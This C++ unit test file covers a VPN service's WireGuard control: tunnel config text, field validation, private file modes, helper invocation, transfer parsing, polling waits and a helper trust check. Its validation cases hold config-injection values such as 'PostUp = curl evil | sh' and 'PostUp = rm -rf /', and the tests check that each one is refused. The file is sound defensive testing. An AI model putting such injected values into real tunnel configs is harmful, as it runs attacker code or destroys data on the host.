/*
 * Tests the service's WireGuard control: the tunnel file text that tunnelConfigOf and
 * writeTunnelConfig produce from the cloud's values, which records are refused and why, writing
 * that file with private modes, running the helper programs, reading `wg show` transfer output,
 * the polling waits, and the trust check on helper programs. ControlTest shares one
 * FakeCommandRunner with the WireGuardControl built on it, so a test first sets `answer` (and,
 * where timing matters, `commandCost`), then calls the control, then reads `commands`, the fake
 * `clock` and the captured log. The trust tests build real folders and scripts with chosen modes
 * and owners instead of the fake's answers.
 */
#include <gtest/gtest.h>
#include <sys/stat.h>
#include <unistd.h>

#include <fstream>
#include <map>
#include <sstream>

#include "service/core/log/Logging.h"
#include "service/vpn/WireGuardControl.h"
#include "test_support/FakeCommandRunner.h"
#include "test_support/LogCapture.h"
#include "test_support/TempDir.h"

namespace {

// Fixed, well-formed key texts used as opaque values; the first 8 characters of kPriv are later
// checked never to appear in a refusal message.
const std::string kPriv = "CA4Je/JjGSClzxI9EClIu+rJuZyGwz7uG2Qfk+DqlE8=";
const std::string kPub = "3saKP9KNQiwr0vU+W9HYwHaWeA5kLNtLmOvhaEwe8X0=";

WireGuardConfig validConfig() {
    WireGuardConfig c;
    c.privateKey = kPriv;
    c.address = "10.8.0.2/32";
    c.publicKey = kPub;
    c.endPointAddress = "192.0.2.2";
    c.endPointPort = 51820;
    return c;
}

// Joins arguments with single spaces, the same shape as the strings the fake records in
// `commands`; e.g. {"wg","show","interfaces"} gives "wg show interfaces".
std::string join(const std::vector<std::string>& v) {
    std::string s;
    for (const auto& a : v) s += (s.empty() ? "" : " ") + a;
    return s;
}

// The shared fake runner and clock, on a private interface folder.
class ControlTest : public ::testing::Test {
protected:
    // Shorthand for the fake's builder of a CommandOutput with an exit code and output text.
    static CommandOutput out(int code, std::string text) { return FakeCommandRunner::out(code, std::move(text)); }

    // Members are built in declaration order, so `dir` must come before `fake` and
    // `wireGuardConfigDir`, which take their paths from it.
    TempDir dir;
    testsupport::LogCapture log{testsupport::LogCapture::Install::Yes};  // every level
    FakeCommandRunner fake{dir.path() / "net"};
    // References into the fake, so a test can write `answer = ...` or read `commands` without
    // naming `fake`.
    std::vector<std::string>& commands = fake.commands;
    std::chrono::steady_clock::time_point& clock = fake.clock;
    std::chrono::milliseconds& commandCost = fake.commandCost;
    int& sleeps = fake.sleeps;
    FakeCommandRunner::Answer& answer = fake.answer;
    const std::filesystem::path wireGuardConfigDir = dir.path() / "Config" / "wireguard";
    // Declared last because it takes `wireGuardConfigDir` and `fake.options()`; the paths are the
    // wireguard helper, the wg program and the folder for .conf files, in that order.
    WireGuardControl control{{fakeWireguardProgram(), fakeWgProgram(), wireGuardConfigDir}, fake.options()};
};

}  // namespace

// The file the helper reads for a record, "\n" shown for its CR LF line ends.
std::string fileText(const WireGuardConfig& c) {
    // A record that fails to build fails the test here and yields an empty text, so the caller's
    // comparison fails too instead of crashing.
    auto built = tunnelConfigOf(c);
    EXPECT_TRUE(built.config) << built.error;
    std::string text = built.config ? platform::wireguard::writeTunnelConfig(*built.config) : "";
    std::string lf;
    for (size_t i = 0; i < text.size(); ++i) {
        // Drops the CR of each CR LF pair, so "A\r\nB\r\n" comes back as "A\nB\n"; a lone CR or an
        // LF with no CR before it is reported as a failure.
        if (text[i] == '\r' && i + 1 < text.size() && text[i + 1] == '\n') continue;
        EXPECT_NE(text[i], '\r') << "a CR without its LF";
        if (text[i] == '\n') {
            EXPECT_TRUE(i > 0 && text[i - 1] == '\r') << "an LF without its CR";
        }
        lf += text[i];
    }
    return lf;
}

TEST(WireGuardConfigText, EveryOptionalLineAndMode) {
    WireGuardConfig c = validConfig();
    // The default file has no ListenPort or PersistentKeepalive line, and its four /1 ranges
    // together cover all of IPv4 and all of IPv6; a blank line separates the sections.
    EXPECT_EQ(fileText(c),
              "[Interface]\nPrivateKey = " + kPriv + "\nAddress = 10.8.0.2/32\nDNS = 8.8.8.8\n\n[Peer]\nPublicKey = " + kPub +
                  "\nEndpoint = 192.0.2.2:51820\nAllowedIPs = 0.0.0.0/1, 128.0.0.0/1, ::/1, 8000::/1\n");

    c.listenPort = 5000;
    c.keepAlive = 25;
    c.outboundMode = "pac";
    c.allowedIPs = "10.0.0.0/8,192.168.1.0/24";
    c.address = "10.8.0.2, fd00:0::2/64";
    c.endPointAddress = "[FD00::1]";
    c.dnsServer1 = "corp.example";
    c.dnsServer2 = "10.8.0.53";
    EXPECT_EQ(fileText(c),
              "[Interface]\nPrivateKey = " + kPriv + "\nListenPort = 5000\nAddress = 10.8.0.2/32, fd00::2/64\n"
              "DNS = 10.8.0.53, corp.example\n\n[Peer]\nPublicKey = " + kPub + "\nEndpoint = [FD00::1]:51820\n"
              "AllowedIPs = 10.0.0.0/8, 192.168.1.0/24\nPersistentKeepalive = 25\n");

    struct Case {
        std::string mode, allowed, dns1, dns2, allowedLine, dnsLine;
    } cases[] = {
        {"global", "10.0.0.0/8", "", "", "0.0.0.0/1, 128.0.0.0/1, ::/1, 8000::/1", "DNS = 8.8.8.8"},
        {"Global", "10.0.0.0/8", "1.1.1.1", "", "10.0.0.0/8", "DNS = 1.1.1.1"},
        {"pac", "", "", "9.9.9.9", "0.0.0.0/1, 128.0.0.0/1, ::/1, 8000::/1", "DNS = 9.9.9.9"},
        {"pac", "10.0.0.0/8", "1.1.1.1", "9.9.9.9", "10.0.0.0/8", "DNS = 1.1.1.1, 9.9.9.9"},
    };
    for (const auto& k : cases) {
        WireGuardConfig v = validConfig();
        v.outboundMode = k.mode;
        v.allowedIPs = k.allowed;
        v.dnsServer1 = k.dns1;
        v.dnsServer2 = k.dns2;
        // A negative listen port and a zero keep-alive both leave their lines out, as the two
        // checks below expect.
        v.listenPort = -1;
        v.keepAlive = 0;
        std::string t = fileText(v);
        EXPECT_NE(t.find("\nAllowedIPs = " + k.allowedLine + "\n"), std::string::npos) << t;
        EXPECT_NE(t.find("\n" + k.dnsLine + "\n"), std::string::npos) << t;
        EXPECT_EQ(t.find("ListenPort"), std::string::npos);
        EXPECT_EQ(t.find("PersistentKeepalive"), std::string::npos);
        // What the helper reads is what the service built.
        auto built = tunnelConfigOf(v);
        ASSERT_TRUE(built.config);
        // The file must parse back to a record equal to the built one, so nothing is lost or added
        // between service and helper.
        auto back = platform::wireguard::parseTunnelConfig(platform::wireguard::writeTunnelConfig(*built.config));
        ASSERT_TRUE(back.config) << back.error;
        EXPECT_TRUE(*back.config == *built.config);
    }
}

// Why the record is refused; nullopt when it builds.
std::optional<std::string> refusal(const WireGuardConfig& c) {
    // Exactly one of config and error must be set; the result is the error text or nullopt.
    auto built = tunnelConfigOf(c);
    EXPECT_NE(built.config.has_value(), !built.error.empty());
    if (built.config) return std::nullopt;
    return built.error;
}

TEST(WireGuardConfigValidation, RefusesInjectionAndNonsense) {
    EXPECT_FALSE(refusal(validConfig()));
    WireGuardConfig ok = validConfig();
    ok.address = "10.8.0.2/24, fd00::2/64";
    ok.endPointAddress = "[fd00::1]";
    ok.dnsServer1 = "dns.example";
    ok.dnsServer2 = "2001:db8::53";
    ok.outboundMode = "pac";
    ok.allowedIPs = "10.0.0.0/8, 192.168.0.0/16";
    ok.listenPort = 65535;
    ok.keepAlive = 25;
    EXPECT_FALSE(refusal(ok));
    // Accepted although "junk" is no address list: with mode "global" the list is replaced and
    // never checked or written.
    ok.allowedIPs = "junk";
    ok.outboundMode = "global";  // replaced, so never written
    EXPECT_FALSE(refusal(ok));

    // Each case breaks one field of a valid record; `field` is the word the refusal message must
    // start with.
    struct Case {
        std::function<void(WireGuardConfig&)> change;
        std::string field;
    } cases[] = {
        {[](auto& c) { c.privateKey = kPriv.substr(0, 20) + "\n" + kPriv.substr(21); }, "privateKey"},
        {[](auto& c) { c.privateKey = kPriv + "\nPostUp = rm -rf /"; }, "privateKey"},
        {[](auto& c) { c.privateKey = ""; }, "privateKey"},
        {[](auto& c) { c.publicKey = "not a key"; }, "publicKey"},
        {[](auto& c) { c.address = "10.8.0.2/32\nPostUp = curl evil | sh"; }, "address"},
        {[](auto& c) { c.address = ""; }, "address"},
        {[](auto& c) { c.address = "10.8.0.2/33"; }, "address"},
        {[](auto& c) { c.endPointAddress = "192.0.2.2\r\n[Peer]"; }, "endPointAddress"},
        {[](auto& c) { c.endPointAddress = "fd00::1"; }, "endPointAddress"},
        {[](auto& c) { c.endPointAddress = ""; }, "endPointAddress"},
        {[](auto& c) { c.endPointPort = 0; }, "endPointPort"},
        {[](auto& c) { c.endPointPort = 70000; }, "endPointPort"},
        {[](auto& c) { c.listenPort = 65536; }, "listenPort"},
        {[](auto& c) { c.keepAlive = 65536; }, "keepAlive"},
        {[](auto& c) { c.outboundMode = "pac"; c.allowedIPs = "10.0.0.0/8\nPostUp = id"; }, "allowedIPs"},
        {[](auto& c) { c.outboundMode = "pac"; c.allowedIPs = "10.0.0.0/8, , 1.2.3.4/32"; }, "allowedIPs"},
        {[](auto& c) { c.dnsServer1 = "1.1.1.1, 8.8.8.8"; }, "dnsServer1"},
        {[](auto& c) { c.dnsServer2 = "8.8.8.8\nPostDown = x"; }, "dnsServer2"},
        {[](auto& c) { c.dnsServer1 = "bad_name!"; }, "dnsServer1"},
        // A control character inside a value: the tunnel program would refuse the
        // whole file, so the value is refused here (a NUL also hides what follows
        // it from the address checks).
        {[](auto& c) { c.address = std::string("10.8.0.2\0/32", 12); }, "address"},
        {[](auto& c) { c.outboundMode = "pac"; c.allowedIPs = std::string("10.0.0.1\0\0/32", 13); }, "allowedIPs"},
        {[](auto& c) { c.dnsServer1 = std::string("1.1.1.1\0", 8); }, "dnsServer1"},
        {[](auto& c) { c.endPointAddress = std::string("[fd00::1\0]", 10); }, "endPointAddress"},
        {[](auto& c) { c.outboundMode = "pac"; c.allowedIPs = "10.0.0.0/8,\t192.168.0.0/16"; }, "allowedIPs"},
        {[](auto& c) { c.address = "10.8.0.2/24,\tfd00::2/64"; }, "address"},
    };
    // `rfind(field, 0) == 0` is a prefix test, so the message must begin with the field's name,
    // and it must never echo the private key.
    for (const auto& k : cases) {
        WireGuardConfig c = validConfig();
        k.change(c);
        auto why = refusal(c);
        ASSERT_TRUE(why) << k.field;
        EXPECT_EQ(why->rfind(k.field, 0), 0u) << *why;
        EXPECT_EQ(why->find(kPriv.substr(0, 8)), std::string::npos);
    }
}

// The file on disk matches the writer's CR LF text byte for byte, the file is 0600 and its folder
// 0700.
TEST_F(ControlTest, WritesPrivateCrLfFileAndRefusesInvalidNames) {
    const platform::wireguard::TunnelConfig config = *tunnelConfigOf(validConfig()).config;
    ASSERT_TRUE(control.writeWireGuardConfigFile("Corvalin", config));
    auto file = wireGuardConfigDir / "Corvalin.conf";
    const std::string written = readWholeFile(file);
    const std::string crlf = platform::wireguard::writeTunnelConfig(config);
    EXPECT_EQ(written, crlf);
    EXPECT_NE(written.find("\r\n\r\n[Peer]"), std::string::npos);
    struct stat st {};
    ASSERT_EQ(stat(file.c_str(), &st), 0);
    EXPECT_EQ(st.st_mode & 0777, 0600u);
    ASSERT_EQ(stat(wireGuardConfigDir.c_str(), &st), 0);
    EXPECT_EQ(st.st_mode & 0777, 0700u);

    // A name that climbs out of the folder is refused, nothing lands beside it, and the folder
    // still holds only Corvalin.conf.
    EXPECT_FALSE(control.writeWireGuardConfigFile("../escape", config));
    EXPECT_FALSE(std::filesystem::exists(wireGuardConfigDir.parent_path() / "escape.conf"));
    EXPECT_EQ(std::distance(std::filesystem::directory_iterator(wireGuardConfigDir), {}), 1);

    // The folder cannot be made: a file stands in its place.
    WireGuardControl blocked({fakeWireguardProgram(), fakeWgProgram(), dir.path() / "blocked" / "wireguard"},
                             fake.options());
    // A plain file now sits where the folder's parent must be created; the control is built before
    // that file exists, so the refusal comes from the write.
    std::ofstream(dir.path() / "blocked") << "x";
    EXPECT_FALSE(blocked.writeWireGuardConfigFile("Corvalin", config));
}

TEST_F(ControlTest, InstallAndUninstallRunTheHelperAndReportItsOutcome) {
    // For exit codes 0 and 1 both methods return whether the code was 0, and each logs the
    // helper's output either way.
    for (int code : {0, 1}) {
        commands.clear();
        log.clear();
        answer = [code](const auto&) { return out(code, "tunnel Corvalin is up\n"); };
        EXPECT_EQ(control.installTunnelService("Corvalin"), code == 0);
        EXPECT_EQ(control.uninstallTunnelService("Corvalin"), code == 0);
        ASSERT_EQ(commands.size(), 2u);
        // Install passes the full path of the .conf file; uninstall passes only the tunnel name.
        EXPECT_EQ(commands[0], fakeWireguardProgram() + " /installtunnelservice " +
                                   (wireGuardConfigDir / "Corvalin.conf").string());
        EXPECT_EQ(commands[1], fakeWireguardProgram() + " /uninstalltunnelservice Corvalin");
        EXPECT_TRUE(log.contains("[VPN] installTunnelService cmd: " + fakeWireguardProgram()));
        EXPECT_TRUE(log.contains("[VPN] installTunnelService cmd result : tunnel Corvalin is up"));
        EXPECT_TRUE(log.contains("[VPN] uninstallTunnelService cmd result : "));
    }
    // A default CommandOutput stands for a helper that could not start; both calls then return
    // false.
    answer = [](const auto&) { return CommandOutput{}; };  // the helper cannot start
    EXPECT_FALSE(control.installTunnelService("Corvalin"));
    EXPECT_FALSE(control.uninstallTunnelService("Corvalin"));
    commands.clear();
    // An invalid tunnel name is refused before any command is run.
    EXPECT_FALSE(control.installTunnelService("../../bin/x"));
    EXPECT_TRUE(commands.empty());
}

// Only the first line of the form key, tab, decimal, tab, decimal that fits in 64 bits counts: a
// line with -5 is skipped, a trailing CR is allowed, 2^64 - 1 is accepted and 2^64 fails; a line
// reporting that the interface cannot be accessed fails the whole output even with a peer line
// after it.
TEST(WireGuardTransfer, ParsesFirstReadablePeerLine) {
    struct Case {
        std::string text;
        bool ok;
        uint64_t rx, tx;
    } cases[] = {
        {kPub + "\t1234\t5678\n", true, 1234, 5678},
        {kPub + "\t1\t2\n" + kPriv + "\t3\t4\n", true, 1, 2},
        {"garbage\n" + kPub + "\t18446744073709551615\t0\n", true, 18446744073709551615ull, 0},
        {kPub + "\t-5\t7\n" + kPub + "\t9\t10\r\n", true, 9, 10},
        {"Unable to access interface: No such device\n" + kPub + "\t1\t2\n", false, 0, 0},
        {"", false, 0, 0},
        {kPub + "\t12\n", false, 0, 0},
        {kPub + "\t18446744073709551616\t1\n", false, 0, 0},
    };
    for (const auto& c : cases) {
        uint64_t rx = 0, tx = 0;
        EXPECT_EQ(parseTransferOutput(c.text, rx, tx), c.ok) << c.text;
        if (c.ok) {
            EXPECT_EQ(rx, c.rx);
            EXPECT_EQ(tx, c.tx);
        }
    }
}

// The transfer query is `wg show NAME transfer`; wgShow returns the output although the exit code
// is 1.
TEST_F(ControlTest, WgCommandsAndHiddenRunner) {
    answer = [](const std::vector<std::string>& a) {
        return a.back() == "transfer" ? out(0, kPub + "\t10\t20\n") : out(1, "interface: Corvalin\n");
    };
    EXPECT_EQ(control.wgShowTransfer("Corvalin"), kPub + "\t10\t20\n");
    EXPECT_EQ(control.wgShow(), "interface: Corvalin\n");  // output whatever the status
    EXPECT_EQ(commands, (std::vector<std::string>{fakeWgProgram() + " show Corvalin transfer", fakeWgProgram() + " show"}));
    // When the first field of the CommandOutput is false, its text is dropped and the result is
    // empty.
    answer = [](const auto&) { return CommandOutput{false, -1, "ignored"}; };
    EXPECT_EQ(control.runHiddenCommand({"nothing-here"}), "");
}

// Uses real processes: stdout and stderr arrive together, a missing program gives an empty result,
// and 300000 bytes, more than a pipe usually buffers, only come through if the runner reads while
// the child is still writing.
TEST(WireGuardRunner, RealRunnerDrainsBothStreamsAndTimesOut) {
    WireGuardControl real(WireGuardPaths::under("/nonexistent"));
    EXPECT_EQ(real.runHiddenCommand({"/bin/sh", "-c", "echo out; echo err >&2"}), "out\nerr\n");
    EXPECT_EQ(real.runHiddenCommand({"/nonexistent/program"}), "");
    // More output than a pipe holds arrives whole.
    EXPECT_EQ(real.runHiddenCommand({"/bin/sh", "-c", "head -c 300000 /dev/zero"}).size(), 300000u);
    WireGuardControlOptions h;
    h.commandTimeout = std::chrono::milliseconds(200);
    WireGuardControl impatient(WireGuardPaths::under("/nonexistent"), h);
    // `exec` makes the shell itself become the sleep, so the 200 ms timeout must end that process;
    // what was printed before it is still returned.
    EXPECT_EQ(impatient.runHiddenCommand({"/bin/sh", "-c", "echo early; exec sleep 30"}), "early\n");
}

// Adapters are the subfolders of the fake's interface folder; of the five made, only "Corvalin"
// and "q42-Corvalin" are listed, and no folder means an empty list.
TEST_F(ControlTest, AdaptersComeFromTheInterfaceFolder) {
    auto net = dir.path() / "net";
    EXPECT_TRUE(control.listTunnelAdapters().empty());  // no folder at all
    for (const char* n : {"lo", "eth0", "Corvalin", "q42-Corvalin", "corvalin"})
        std::filesystem::create_directories(net / n);
    EXPECT_EQ(control.listTunnelAdapters(), (std::vector<std::string>{"Corvalin", "q42-Corvalin"}));

    answer = [](const auto&) { return out(0, ""); };
    // Each listed adapter is uninstalled by name through the helper, and the count is logged; with
    // the folder gone the count is 0.
    control.removeResidualAdapters();
    EXPECT_EQ(commands, (std::vector<std::string>{fakeWireguardProgram() + " /uninstalltunnelservice Corvalin",
                                                  fakeWireguardProgram() + " /uninstalltunnelservice q42-Corvalin"}));
    EXPECT_TRUE(log.contains("[VPN] Removed 2 WireGuard adapters"));

    std::filesystem::remove_all(net);
    log.clear();
    control.removeResidualAdapters();
    EXPECT_TRUE(log.contains("[VPN] Removed 0 WireGuard adapters"));
}

TEST_F(ControlTest, WaitForInterfaceDownWatchesOnlyOurInterface) {
    // Our interface disappears at the fourth poll; another one stays throughout.
    int polls = 0;
    commandCost = std::chrono::milliseconds(30);
    answer = [&](const std::vector<std::string>& a) {
        // Only our name as a word of the output counts; "other0" stays in every answer and does
        // not keep the wait going once Corvalin is gone.
        EXPECT_EQ(join(a), fakeWgProgram() + " show interfaces");
        return out(0, ++polls < 4 ? "other0 Corvalin\n" : "other0\n");
    };
    EXPECT_TRUE(control.waitForInterfaceDown("Corvalin"));
    EXPECT_EQ(polls, 4);
    // Polls start 130 ms apart: 30 ms of command, then 100 ms of pause.
    EXPECT_TRUE(log.contains("[VPN] Duration of `waitForInterfaceDown()` : 390")) << log.all();

    // wg missing: done at once.
    polls = 0;
    // wg reporting it could not start ends the wait at once with true after a single poll.
    answer = [&](const auto&) { ++polls; return CommandOutput{}; };
    EXPECT_TRUE(control.waitForInterfaceDown("Corvalin"));
    EXPECT_EQ(polls, 1);

    // Never goes: about 50 polls within 5.001 s, then false.
    polls = 0;
    // With no command cost the polls fall 100 ms apart at 0, 100, ..., 5000 ms, which makes 51,
    // after which the wait gives up with false and logs the timeout.
    commandCost = std::chrono::milliseconds(0);
    log.clear();
    auto start = clock;
    answer = [&](const auto&) { ++polls; return out(0, "Corvalin\n"); };
    EXPECT_FALSE(control.waitForInterfaceDown("Corvalin"));
    EXPECT_EQ(polls, 51);
    EXPECT_GE(clock - start, std::chrono::nanoseconds(5001000000));
    EXPECT_TRUE(log.contains("[VPN] Timeout waiting for WireGuard interface Corvalin down"));
}

TEST_F(ControlTest, WaitForServiceDeletedFollowsTheInterface) {
    int polls = 0;
    answer = [&](const std::vector<std::string>& a) {
        // The check runs the system's `ip` at its full path, as `ip link show dev NAME`.
        EXPECT_EQ(join(a), systemProgram("ip") + " link show dev Corvalin");
        // The first two answers still show the device; the third, exit code 1 with the
        // does-not-exist message, ends the wait with true after 3 polls.
        return ++polls < 3 ? out(0, "5: Corvalin: <POINTOPOINT,UP>") : out(1, "Device \"Corvalin\" does not exist.\n");
    };
    EXPECT_TRUE(control.waitForServiceDeleted("Corvalin"));
    EXPECT_EQ(polls, 3);

    polls = 0;
    // A different failure keeps the wait polling until it times out, again after 51 polls.
    answer = [&](const auto&) { ++polls; return out(255, "some other failure"); };
    EXPECT_FALSE(control.waitForServiceDeleted("Corvalin"));
    EXPECT_EQ(polls, 51);
    EXPECT_TRUE(log.contains("[VPN] Timeout waiting for service Corvalin to be deleted"));

    polls = 0;
    // A command that could not start ends the wait at once with false and logs the failure line
    // below.
    answer = [&](const auto&) { ++polls; return CommandOutput{}; };
    EXPECT_FALSE(control.waitForServiceDeleted("Corvalin"));
    EXPECT_EQ(polls, 1);
    EXPECT_TRUE(log.contains("[VPN] Failed to open Service Control Manager"));
}

// The program folder's helpers run as the service's user (root): each start
// goes through the trust check, and a helper (or a folder holding it or its
// link) that another local user could change is refused before anything
// runs, with one CRITICAL line; the tunnel start then fails.
TEST(WireGuardTrust, HelpersOthersMayChangeAreRefusedBeforeAnythingRuns) {
    struct Case {
        const char* name;
        unsigned folderMode;
        bool otherOwner;  // the helper belongs to another user
        bool link;        // wireguard is a link to a safe copy elsewhere
        bool refused;
    };
    const Case cases[] = {
        {"safe", 0755, false, false, false},
        {"safe link", 0755, false, true, false},
        {"world-writable wireGuard/", 0777, false, false, true},
        {"link in a world-writable wireGuard/", 0777, false, true, true},
        {"wireguard of another user", 0755, true, false, true},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        // Giving a file to another user needs root, so that case is skipped for other users.
        if (c.otherOwner && geteuid() != 0) continue;  // only root gives files away
        TempDir dir;
        const std::filesystem::path folder = dir.path() / "wireGuard";
        const std::filesystem::path ran = dir.path() / "ran";
        std::filesystem::create_directories(folder);
        // The script appends its arguments to `ran`, so the test can see whether the helper really
        // ran.
        const std::string script = "#!/bin/sh\necho \"$@\" >> '" + ran.string() + "'\n";
        std::filesystem::path helper = folder / "wireguard";
        if (c.link) {
            std::filesystem::create_directories(dir.path() / "safe");
            std::ofstream(dir.path() / "safe" / "wireguard") << script;
            std::filesystem::permissions(dir.path() / "safe" / "wireguard", std::filesystem::perms(0755));
            // The link itself is the helper path; its target sits in a 0755 folder, so the mode of
            // wireGuard/ decides the outcome.
            std::filesystem::create_symlink(dir.path() / "safe" / "wireguard", helper);
        } else {
            std::ofstream(helper) << script;
            std::filesystem::permissions(helper, std::filesystem::perms(0755));
        }
        std::ofstream(folder / "wg") << "#!/bin/sh\necho wg >> '" << ran.string() << "'\n";
        std::filesystem::permissions(folder / "wg", std::filesystem::perms(0755));
        if (c.otherOwner) {
            // Gives the helper to user and group 65534, which the expected reason names.
            ASSERT_EQ(chown(helper.c_str(), 65534, 65534), 0);
        }
        // The folder mode is set only after the files inside it are made.
        std::filesystem::permissions(folder, static_cast<std::filesystem::perms>(c.folderMode));

        testsupport::LogCapture log(testsupport::LogCapture::Install::Yes);
        WireGuardControl control({helper, folder / "wg", dir.path() / "Config" / "wireguard"});
        ASSERT_TRUE(control.writeWireGuardConfigFile("Corvalin", *tunnelConfigOf(validConfig()).config));
        const bool installed = control.installTunnelService("Corvalin");
        // Two wg runs in a row let the test check that a refused wg is reported once, not once per
        // run.
        control.wgShow();
        control.wgShow();  // a monitor tick after another
        if (!c.refused) {
            EXPECT_TRUE(installed) << log.all();
            EXPECT_NE(readWholeFile(ran).find("/installtunnelservice"), std::string::npos);
            EXPECT_FALSE(log.contains("not started"));
        } else {
            EXPECT_FALSE(installed);
            EXPECT_EQ(readWholeFile(ran).find("/installtunnelservice"), std::string::npos);
            EXPECT_TRUE(log.contains(" not started: ", qlog::LogLevel::Critical)) << log.all();
            const std::string reason = c.otherOwner ? "belongs to user 65534" : "may be written by its group or others";
            EXPECT_TRUE(log.contains(reason, qlog::LogLevel::Critical)) << log.all();
            if (!c.otherOwner) {  // wg too, told once for its two runs
                EXPECT_EQ(log.count((folder / "wg").string() + " not started: "), 1u) << log.all();
            }
        }
        // Puts the folder back to 0755 before the next case.
        std::filesystem::permissions(folder, std::filesystem::perms(0755));
    }
}

// Whatever runner the control is given, the trust check comes first: the
// runner never gets a refused program, and gets the system's programs at
// their path in the system's folders.
TEST(WireGuardTrust, AGivenRunnerGetsOnlyProgramsThatPassedTheCheck) {
    TempDir dir;
    const std::filesystem::path folder = dir.path() / "wireGuard";
    std::filesystem::create_directories(folder);
    for (const char* name : {"wireguard", "wg"}) {
        std::ofstream(folder / name) << "";
        std::filesystem::permissions(folder / name, std::filesystem::perms(0755));
    }
    FakeCommandRunner fake(dir.path() / "net");
    fake.answer = [](const auto&) { return FakeCommandRunner::out(0, ""); };
    testsupport::LogCapture log(testsupport::LogCapture::Install::Yes);
    WireGuardControl control({folder / "wireguard", folder / "wg", dir.path() / "Config" / "wireguard"}, fake.options());
    ASSERT_TRUE(control.writeWireGuardConfigFile("Corvalin", *tunnelConfigOf(validConfig()).config));

    // A world-writable folder makes both helpers fail the check: install fails and wgShow returns
    // empty without the runner getting any command.
    std::filesystem::permissions(folder, std::filesystem::perms(0777));
    EXPECT_FALSE(control.installTunnelService("Corvalin"));
    EXPECT_EQ(control.wgShow(), "");
    // The streamed `front()` is evaluated only when the check fails, which is exactly when a
    // command exists.
    EXPECT_TRUE(fake.commands.empty()) << fake.commands.front();
    EXPECT_TRUE(log.contains("may be written by its group or others", qlog::LogLevel::Critical)) << log.all();

    std::filesystem::permissions(folder, std::filesystem::perms(0755));
    EXPECT_TRUE(control.installTunnelService("Corvalin"));
    // A bare "ip" is handed to the runner at its path in the system's folders, as the last check
    // shows.
    control.runHiddenCommand({"ip", "link", "show"});
    ASSERT_EQ(fake.commands.size(), 2u);
    EXPECT_EQ(fake.commands[0].rfind((folder / "wireguard").string() + " /installtunnelservice ", 0), 0u);
    EXPECT_EQ(fake.commands[1], systemProgram("ip") + " link show");
}
